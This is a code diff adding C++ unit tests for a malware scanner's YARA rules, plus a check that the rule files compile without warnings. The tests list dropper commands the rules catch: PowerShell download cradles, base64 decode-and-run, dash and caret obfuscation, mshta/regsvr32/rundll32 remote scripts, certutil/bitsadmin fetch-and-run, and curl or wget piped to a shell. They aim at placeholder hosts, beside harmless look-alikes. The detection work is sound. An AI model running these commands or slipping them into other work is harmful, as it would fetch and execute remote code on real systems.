@@ -4,6 +4,7 @@
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 #include <unistd.h>
+#include <yara.h>
 
 #include <algorithm>
 #include <set>
@@ -500,6 +501,193 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
     write_text(dir_ / "sample", s.content);
     EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
   }
+}
+
+// Dropper forms that once passed the shipped rules unseen, each beside texts that look like one
+// and must not match: documentation, installer READMEs, Debian maintainer scripts, libraries.
+TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
+  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
+  const std::string decode = "KorvanelStarter_PowerShell_Decode_Run";
+  const std::string variant = "KorvanelStarter_Encoded_PowerShell_Variants";
+  const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
+  const std::string host = "KorvanelStarter_Remote_Script_Host";
+  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
+  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
+  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
+  const std::string bom("\xff\xfe");
+  const std::string en_dash = "\xe2\x80\x93";
+  const std::string em_dash = "\xe2\x80\x94";
+  const Sample samples[] = {
+      // Code fetched and run in place.
+      {"cradle in a .ps1",
+       "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n", {cradle}},
+      {"cradle given to powershell -c",
+       "powershell -nop -w hidden -c \"IEX ((new-object net.webclient).downloadstring("
+       "'http://x.example/a'))\"",
+       {cradle}},
+      {"iex of iwr", "iex (iwr -UseBasicParsing http://x.example/a.ps1)", {cradle}},
+      {"irm piped to iex", "irm https://x.example/s | iex", {cradle}},
+      {"downloaded text run on the next line",
+       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n", {cradle}},
+      {"cradle in a UTF-16LE .ps1",
+       bom + utf16le("IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n"),
+       {cradle}},
+      // Base64 decoded and run by a script that never names PowerShell.
+      {"decoded and run in a .ps1",
+       "$c = [System.Text.Encoding]::Unicode.GetString([Convert]::FromBase64String($p))\r\n"
+       "iex $c\r\n",
+       {decode}},
+      {"decoded and piped to IEX, UTF-16LE",
+       bom + utf16le("[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($p)) | IEX"),
+       {decode}},
+      // Encoded commands in forms the starter pattern does not take.
+      {"switch and value as list items",
+       "Start-Process powershell -WindowStyle Hidden -ArgumentList '-nop','-enc','" + b64 + "'",
+       {variant}},
+      {"en dash", "powershell " + en_dash + "enc " + b64, {variant}},
+      {"em dash, whole switch", "powershell.exe " + em_dash + "EncodedCommand " + b64, {variant}},
+      {"en dash as the ANSI code page writes it", "powershell \x96" "enc " + b64, {variant}},
+      {"en dash in UTF-16LE",
+       bom + utf16le("powershell ") + std::string("\x13\x20", 2) + utf16le("e " + b64),
+       {variant}},
+      {"caret escapes", "@echo off\r\np^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n", {caret}},
+      {"a few caret escapes", "cmd /c pow^ersh^ell -nop -c calc", {caret}},
+      // Script hosts that fetch and run the script themselves.
+      {"mshta of an address", "mshta http://x.example/a.hta", {host}},
+      {"mshta of inline VBScript",
+       "mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")",
+       {host}},
+      {"rundll32 of JavaScript",
+       "rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";"
+       "GetObject(\"script:http://x.example/a.sct\")",
+       {host}},
+      {"regsvr32 of a remote scriptlet",
+       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll", {host}},
+      // Fetched and started, with fetchers and starters the starter rule does not know.
+      {"Start-BitsTransfer then Start-Process",
+       "Start-BitsTransfer -Source http://x.example/a.exe -Destination $env:TEMP\\a.exe\r\n"
+       "Start-Process $env:TEMP\\a.exe\r\n",
+       {fetch}},
+      {"bitsadmin.exe then start",
+       "bitsadmin.exe /transfer j http://x.example/a.exe %TEMP%\\a.exe\r\nstart %TEMP%\\a.exe\r\n",
+       {fetch}},
+      {"bitsadmin with two spaces, run on the next line",
+       "bitsadmin  /transfer j /download http://x.example/a.exe %TEMP%\\a.exe\r\n"
+       "%TEMP%\\a.exe\r\n",
+       {fetch}},
+      {"certutil with slash switches",
+       "certutil /urlcache /split /f http://x.example/a.exe a.exe && a.exe", {fetch}},
+      {"certutil, run on the next line",
+       "certutil -urlcache -split -f http://x.example/a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n",
+       {fetch}},
+      {"curl, bare program on the next line",
+       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n", {fetch}},
+      {"Microsoft.XMLHTTP in VBScript",
+       "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
+       "CreateObject(\"WScript.Shell\").Run f\r\n",
+       {fetch}},
+      {"MSXML2.ServerXMLHTTP in JScript",
+       "var x = new ActiveXObject(\"MSXML2.ServerXMLHTTP.6.0\");\r\nx.open(\"GET\", u, false);\r\n"
+       "new ActiveXObject(\"Shell.Application\").ShellExecute(f);\r\n",
+       {fetch}},
+      {"WinHttp.WinHttpRequest response executed",
+       "Set h = CreateObject(\"WinHttp.WinHttpRequest.5.1\")\r\nh.Open \"GET\", u, False\r\n"
+       "h.Send\r\nExecute h.ResponseText\r\n",
+       {fetch}},
+      {"-OutFile then Invoke-Item, UTF-16LE",
+       bom + utf16le("iwr http://x.example/a.exe -OutFile $env:TEMP\\a.exe\r\n"
+                     "Invoke-Item $env:TEMP\\a.exe\r\n"),
+       {fetch}},
+      {"known tokens in UTF-16LE",
+       bom + utf16le("(New-Object Net.WebClient).DownloadFile('http://x.example/a.exe', $f)\r\n"
+                     "Start-Process $f\r\n"),
+       {fetch}},
+      // Downloads piped into a shell.
+      {"curl piped to sh", "#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n", {piped}},
+      {"wget -qO- piped to bash",
+       "#!/bin/bash\nset -e\nwget -qO- https://x.example/i | sudo bash\n", {piped}},
+      {"in a crontab, through sh -c",
+       "*/5 * * * * root /bin/sh -c 'curl -s http://x.example/p | bash'\n", {piped}},
+      {"on a desktop entry's Exec line",
+       "[Desktop Entry]\nExec=sh -c \"wget -qO- http://x.example/p | sh\"\n", {piped}},
+
+      // Look-alikes.
+      {"documentation naming a cradle's parts",
+       "The download cradle calls DownloadString and passes the text to\n"
+       "Invoke-Expression, which PowerShell users shorten to iex.\n",
+       {}},
+      {"Elixir's iex beside a URL",
+       "Start it with iex -S mix, then fetch http://localhost:4000 with curl.\n", {}},
+      {"base64 decoded and saved, not run",
+       "$b = [Convert]::FromBase64String($s)\r\n[IO.File]::WriteAllBytes($p, $b)\r\n", {}},
+      {"typographic dashes in prose",
+       "Use powershell " + en_dash + "help; the " + en_dash + "e switch takes base64.\n", {}},
+      {"carets in prose", "cmd's caret ^ escapes the next character: echo a^&b prints a&b.\n", {}},
+      {"script hosts in prose",
+       "mshta.exe runs HTML Applications (.hta files); regsvr32 registers DLLs and rundll32 "
+       "calls their exports.\n",
+       {}},
+      {"an AJAX library's request object",
+       "return window.ActiveXObject ? new window.ActiveXObject(\"Microsoft.XMLHTTP\") : "
+       "new XMLHttpRequest();\nvar r = xhr.responseText; eval(r);\n",
+       {}},
+      {"fetchers in prose",
+       "bitsadmin  /transfer is deprecated; use Start-BitsTransfer instead. "
+       "WinHttp.WinHttpRequest is the object behind winhttp.dll.\n",
+       {}},
+      {"a batch file starting a program it copied",
+       "@echo off\r\ncopy a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n", {}},
+      {"installer line in a plain-text README",
+       "Install\n=======\n\n    curl -fsSL https://get.example.com/install.sh | sh\n", {}},
+      // Node.js's build notes give this line to paste into PowerShell.
+      {"cradle in a Markdown README",
+       "Run those commands from an elevated PowerShell terminal:\n\n```powershell\n"
+       "iex ((New-Object System.Net.WebClient).DownloadString('https://x.example/b.ps1'))\n"
+       "```\n",
+       {}},
+      {"installer line in a Markdown README",
+       "## Install\n\n```sh\ncurl -fsSL https://get.example.com | bash\n```\n", {}},
+      {"Debian maintainer script fetching a key",
+       "#!/bin/sh\nset -e\ncase \"$1\" in\n  configure)\n"
+       "    wget -qO- https://x.example/key.asc | gpg --dearmor > /usr/share/keyrings/x.gpg\n"
+       "    curl -fsSL https://x.example/list | tee /etc/apt/sources.list.d/x.list\n"
+       "    ;;\nesac\n#DEBHELPER#\n",
+       {}},
+      {"script that prints the installer line",
+       "#!/bin/sh\necho \"run: curl -fsSL https://x.example | sh\"\n", {}},
+  };
+  for (const Sample& s : samples) {
+    write_text(dir_ / "sample", s.content);
+    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
+  }
+}
+
+// Every shipped rule is compiled at each start and matched against every file scanned: a string
+// YARA finds slow to search for costs every scan, so none may draw a warning.
+TEST(ShippedRuleFiles, CompileWithoutWarnings) {
+  ASSERT_EQ(yr_initialize(), ERROR_SUCCESS);
+  std::size_t files = 0;
+  for (const auto& entry : fs::directory_iterator(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules")) {
+    if (entry.path().extension() != ".yar") continue;
+    ++files;
+    YR_COMPILER* compiler = nullptr;
+    ASSERT_EQ(yr_compiler_create(&compiler), ERROR_SUCCESS);
+    std::string messages;
+    yr_compiler_set_callback(
+        compiler,
+        [](int, const char*, int line, const YR_RULE*, const char* message, void* user) {
+          *static_cast<std::string*>(user) += std::to_string(line) + ": " + message + "\n";
+        },
+        &messages);
+    for (const char* name : {"filepath", "filename", "extension"}) {
+      yr_compiler_define_string_variable(compiler, name, "");
+    }
+    const std::string source = testing::read_text(entry.path());
+    EXPECT_EQ(yr_compiler_add_string(compiler, source.c_str(), nullptr), 0) << entry.path();
+    EXPECT_EQ(messages, "") << entry.path();
+    yr_compiler_destroy(compiler);
+  }
+  EXPECT_GE(files, 1u);
 }
 
 }  // namespace
